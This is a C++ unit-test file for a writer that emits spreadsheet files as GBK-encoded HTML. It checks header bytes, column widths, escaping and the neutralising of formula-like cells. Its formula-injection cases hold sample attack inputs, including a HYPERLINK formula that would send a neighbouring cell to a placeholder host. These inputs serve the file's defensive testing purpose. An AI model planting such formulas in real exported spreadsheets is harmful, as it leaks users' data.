/*
 * Checks WriteXlsDocument and XlsDocumentHeader by the exact bytes they produce. A document is a
 * fixed GBK HTML header, then a table with one col line per column, a title row, one row per data
 * row and a fixed closing. The helpers write into a string, cut off the header and split on CRLF
 * so that single lines can be compared. Table-driven cases cover the column-width arithmetic, the
 * escaping of markup and of characters outside GB2312, and the text-format style given to cells a
 * spreadsheet would read as formulas.
 */
#include "lists/xls_document.h"

#include <gtest/gtest.h>

#include <sstream>
#include <string>
#include <vector>

namespace dalmiro {
namespace {

std::string Document(const std::vector<XlsColumn>& columns,
                     const std::vector<std::vector<Text>>& rows) {
    std::ostringstream out(std::ios::binary);
    WriteXlsDocument(out, columns, rows);
    return out.str();
}

// The document after its fixed header, which every document starts with.
std::string Generated(const std::vector<XlsColumn>& columns,
                      const std::vector<std::vector<Text>>& rows) {
    const std::string document = Document(columns, rows);
    const std::string_view header = XlsDocumentHeader();
    // EXPECT rather than ASSERT: a wrong header is reported, but the rest is still returned and
    // checked.
    EXPECT_EQ(document.substr(0, header.size()), header);
    return document.substr(header.size());
}

// Splits on CRLF only. The piece after the last CRLF is kept, so a text ending in CRLF gives a
// final empty line.
std::vector<std::string> Lines(const std::string& text) {
    std::vector<std::string> lines;
    std::size_t start = 0;
    for (std::size_t end; (end = text.find("\r\n", start)) != std::string::npos; start = end + 2) {
        lines.push_back(text.substr(start, end - start));
    }
    lines.push_back(text.substr(start));
    return lines;
}

// Every column is titled "t"; only the widths differ between cases.
std::vector<XlsColumn> Columns(const std::vector<int>& widths) {
    std::vector<XlsColumn> columns;
    for (const int width : widths) {
        columns.push_back({"t", width});
    }
    return columns;
}

TEST(XlsDocumentHeader, IsTheFixedWorkbookHeaderInGbk) {
    const std::string_view header = XlsDocumentHeader();
    // The exact size of 6232 bytes means any change to the header shows up here.
    EXPECT_EQ(header.size(), 6232u);
    EXPECT_TRUE(header.starts_with(R"(<html xmlns:o="urn:schemas-microsoft-com:office:office")"
                                   "\r\n"));
    EXPECT_TRUE(header.ends_with("</head>\r\n\r\n<body link=blue vlink=purple>\r\n"));
    EXPECT_NE(header.find(R"(content="text/html; charset=GB2312")"), std::string_view::npos);
    // The header's Chinese is stored in GBK, matching its GB2312 charset line, so the UTF-8
    // literal is converted with Gbk before searching.
    EXPECT_NE(header.find(Gbk("\tfont-family:宋体;\r\n")), std::string_view::npos);
    EXPECT_NE(header.find(Gbk(R"(xmlns:u2="“urn:schemas-microsoft-com:office:excel”")")),
              std::string_view::npos);
    // Every LF must follow a CR. The header starts with '<', so the first LF found is never at
    // byte 0 and at - 1 is always valid.
    for (std::size_t at = header.find('\n'); at != std::string_view::npos;
         at = header.find('\n', at + 1)) {
        ASSERT_EQ(header[at - 1], '\r') << "bare line feed at byte " << at;
    }
}

// The table start and the column lines for given column widths.
struct WidthCase {
    const char* name;
    std::vector<int> widths;
    std::string tableLine;
    std::vector<std::string> columnLines; // the first few
};

const WidthCase kWidthCases[] = {
    {"the mining list at its initial widths",
     {38, 120, 60, 60, 55, 55, 50, 90, 90, 70},
     "<table x:str border=0 cellpadding=0 cellspacing=0 width=517 style='border-collapse:   "
     "collapse;table-layout:fixed;width:388pt' u2:str>",
     {" <col width=38 style='mso-width-source:userset;mso-width-alt:1216;width:28pt'>",
      " <col width=120 style='mso-width-source:userset;mso-width-alt:3840;width:90pt'>"}},
    {"a zero-width column",
     {0, 133},
     "<table x:str border=0 cellpadding=0 cellspacing=0 width=100 style='border-collapse:   "
     "collapse;table-layout:fixed;width:75pt' u2:str>",
     {" <col width=0 style='mso-width-source:userset;mso-width-alt:0;width:0pt'>",
      " <col width=133 style='mso-width-source:userset;mso-width-alt:4256;width:100pt'>"}},
    {"widths that divide exactly",
     {17689},
     "<table x:str border=0 cellpadding=0 cellspacing=0 width=13300 style='border-collapse:   "
     "collapse;table-layout:fixed;width:10000pt' u2:str>",
     {" <col width=17689 style='mso-width-source:userset;mso-width-alt:566048;width:13300pt'>"}},
    {"a width below zero counts as zero",
     {-5, 4},
     "<table x:str border=0 cellpadding=0 cellspacing=0 width=3 style='border-collapse:   "
     "collapse;table-layout:fixed;width:2pt' u2:str>",
     {" <col width=0 style='mso-width-source:userset;mso-width-alt:0;width:0pt'>",
      " <col width=4 style='mso-width-source:userset;mso-width-alt:128;width:3pt'>"}},
};

// Only the first few col lines of each case are compared. lines[0] is the table start that
// directly follows the header.
TEST(WriteXlsDocument, WritesTheTableAndColumnWidths) {
    for (const WidthCase& c : kWidthCases) {
        const std::vector<std::string> lines = Lines(Generated(Columns(c.widths), {}));
        // Guards the indexing below: there must be a table line plus at least the expected number
        // of col lines.
        ASSERT_GT(lines.size(), c.columnLines.size()) << c.name;
        EXPECT_EQ(lines[0], c.tableLine) << c.name;
        for (std::size_t i = 0; i < c.columnLines.size(); ++i) {
            EXPECT_EQ(lines[i + 1], c.columnLines[i]) << c.name << ", column " << i;
        }
    }
}

// Two columns summing to 158 give 118 pixels and 89pt. The title row's tr ends without a blank
// while each data row's tr ends with one, and only a row's first cell carries the height.
TEST(WriteXlsDocument, WritesOneSmallDocumentByteForByte) {
    const std::vector<XlsColumn> columns = {{Gbk("序号"), 38}, {Gbk("关键词"), 120}};
    const std::string expected =
        std::string(XlsDocumentHeader()) +
        Gbk("<table x:str border=0 cellpadding=0 cellspacing=0 width=118 "
            "style='border-collapse:   collapse;table-layout:fixed;width:89pt' u2:str>\r\n"
            " <col width=38 style='mso-width-source:userset;mso-width-alt:1216;width:28pt'>\r\n"
            " <col width=120 style='mso-width-source:userset;mso-width-alt:3840;width:90pt'>\r\n"
            " <tr height=19 style='mso-height-source:userset;height:14.25pt'>\r\n"
            "  <td width=38 style='width:28pt'>序号</td>\r\n"
            "  <td width=120 style='width:90pt'>关键词</td>\r\n"
            "</tr>\r\n"
            "<tr height=19 style='mso-height-source:userset;height:14.25pt'> \r\n"
            "  <td height=19 style='height:14.25pt'>1</td>\r\n"
            "<td>连衣裙</td>\r\n"
            "</tr>\r\n"
            " <![endif]>\r\n"
            "</table>\r\n"
            "</body>\r\n"
            "</html>");
    EXPECT_EQ(Document(columns, {{"1", Gbk("连衣裙")}}), expected);
}

// The row {"r5"} has fewer cells than there are columns, so its missing cells are written as empty
// td elements. The zero-width middle column still gets its cells.
TEST(WriteXlsDocument, WritesRowsInTheOrderGivenWithEveryColumn) {
    const std::vector<XlsColumn> columns = {{"a", 10}, {"b", 0}, {"c", 10}};
    const std::string generated = Generated(columns, {{"r2", "id2", "x"}, {"r5"}, {"r9", "id9"}});
    // Skips past the title row's closing tag; 7 is the length of "</tr>\r\n".
    const std::string rows = generated.substr(generated.find("</tr>\r\n") + 7);
    EXPECT_EQ(rows, "<tr height=19 style='mso-height-source:userset;height:14.25pt'> \r\n"
                    "  <td height=19 style='height:14.25pt'>r2</td>\r\n"
                    "<td>id2</td>\r\n"
                    "<td>x</td>\r\n"
                    "</tr>\r\n"
                    "<tr height=19 style='mso-height-source:userset;height:14.25pt'> \r\n"
                    "  <td height=19 style='height:14.25pt'>r5</td>\r\n"
                    "<td></td>\r\n"
                    "<td></td>\r\n"
                    "</tr>\r\n"
                    "<tr height=19 style='mso-height-source:userset;height:14.25pt'> \r\n"
                    "  <td height=19 style='height:14.25pt'>r9</td>\r\n"
                    "<td>id9</td>\r\n"
                    "<td></td>\r\n"
                    "</tr>\r\n"
                    " <![endif]>\r\n</table>\r\n</body>\r\n</html>");
}

// A width of 5 gives 5 / 1.33 = 3.8, so 3pt.
TEST(WriteXlsDocument, NoRowsGiveTheTitleRowAndTheClosingOnly) {
    const std::string generated = Generated({{"k", 5}}, {});
    EXPECT_TRUE(generated.ends_with("  <td width=5 style='width:3pt'>k</td>\r\n</tr>\r\n"
                                    " <![endif]>\r\n</table>\r\n</body>\r\n</html>"));
}

struct EscapeCase {
    const char* name;
    Text text;
    Text written;
};

// Only <, > and & are escaped. Characters GBK holds but GB2312 lacks are written as decimal
// references to their Unicode code point, e.g. € as &#8364; and 龘 (U+9F98) as &#40856;.
const EscapeCase kEscapeCases[] = {
    {"markup", "<b>bold</b>", "&lt;b&gt;bold&lt;/b&gt;"},
    {"ampersand, and an entity that must stay text", "A&B &amp;", "A&amp;B &amp;amp;"},
    {"Chinese text next to the signs", Gbk("连衣裙<>&"), Gbk("连衣裙&lt;&gt;&amp;")},
    {"quotes and apostrophes need nothing", "\"x\" 'y'", "\"x\" 'y'"},
    {"plain text", Gbk("半身裙 12.5%"), Gbk("半身裙 12.5%")},
    // GBK beyond GB2312: a trail byte below 0xA1, a lead byte above 0xF7, the one-byte euro.
    {"characters GB2312 lacks", Gbk("繁體 €&"), Gbk("繁&#39636; &#8364;&amp;")},
    {"a lead byte past 0xF7", Gbk("龘"), "&#40856;"},
    {"full-width forms stay bytes", Gbk("ＡＢ１、。"), Gbk("ＡＢ１、。")},
};

// Each text is used as a column title and as both cells of one row, which covers the title cell,
// the first data cell and a later data cell.
TEST(WriteXlsDocument, EscapesCellsAndTitlesSoTheyOpenAsTheListShowsThem) {
    for (const EscapeCase& c : kEscapeCases) {
        const std::string generated = Generated({{c.text, 40}, {"t", 40}}, {{c.text, c.text}});
        EXPECT_NE(generated.find("  <td width=40 style='width:30pt'>" + c.written + "</td>\r\n"),
                  std::string::npos)
            << c.name << ": title";
        EXPECT_NE(generated.find("  <td height=19 style='height:14.25pt'>" + c.written +
                                 "</td>\r\n<td>" + c.written + "</td>\r\n"),
                  std::string::npos)
            << c.name << ": cells";
    }
}

struct FormulaCase {
    const char* name;
    Text text;
    bool markedAsText;
};

// A cell is marked when, after leading blanks and tabs, it starts with =, +, - or @ and is not a
// plain number. Signed numbers, percentages, exponents, a sign later in the text and a full-width
// minus stay unmarked.
const FormulaCase kFormulaCases[] = {
    {"a sum", "=1+1", true},
    {"a link that would leak the neighbouring cell", "=HYPERLINK(\"http://x/?\"&A1,\"go\")", true},
    {"a leading plus", "+1+1", true},
    {"a leading minus", "-A1", true},
    {"a leading at sign", "@SUM(A1)", true},
    {"blanks before the sign", " \t=1+1", true},
    {"a sign and a unit", Gbk("-0.35元"), true},
    {"a dash alone", "-", true},
    {"a negative number", "-0.35", false},
    {"a number with a plus", "+5", false},
    {"a negative percentage", "-12.5%", false},
    {"an exponent", "-1e3", false},
    {"a number after a blank", " -5", false},
    {"a sign inside the text", "a=1", false},
    {"a full-width minus", Gbk("－1"), false},
    {"Chinese text", Gbk("连衣裙"), false},
    {"an empty cell", "", false},
};

TEST(WriteXlsDocument, MarksCellsThatWouldBeReadAsFormulasAsTextCells) {
    // A marked cell's style attribute gets this fragment added, so the attribute no longer closes
    // right after the width or height.
    const std::string textFormat = R"(mso-number-format:"\@"' sdnum="2052;0;@">)";
    for (const FormulaCase& c : kFormulaCases) {
        SCOPED_TRACE(c.name);
        std::string written;
        // Among these texts only & needs escaping, so escaping & alone gives the written form.
        for (const char ch : c.text)
            written += ch == '&' ? std::string("&amp;") : std::string(1, ch);
        const std::string title = c.markedAsText
                                      ? "  <td width=40 style='width:30pt;" + textFormat
                                      : std::string("  <td width=40 style='width:30pt'>");
        const std::string first = c.markedAsText
                                      ? "  <td height=19 style='height:14.25pt;" + textFormat
                                      : std::string("  <td height=19 style='height:14.25pt'>");
        // A later cell has no width or height style of its own, so when marked it gets a style
        // attribute holding only the text format.
        const std::string other = c.markedAsText ? "<td style='" + textFormat : std::string("<td>");

        const std::string generated = Generated({{c.text, 40}, {"t", 40}}, {{c.text, c.text}});
        EXPECT_NE(generated.find(title + written + "</td>\r\n"), std::string::npos) << "title";
        EXPECT_NE(generated.find(first + written + "</td>\r\n" + other + written + "</td>\r\n"),
                  std::string::npos)
            << "cells";
    }
}

} // namespace
} // namespace dalmiro
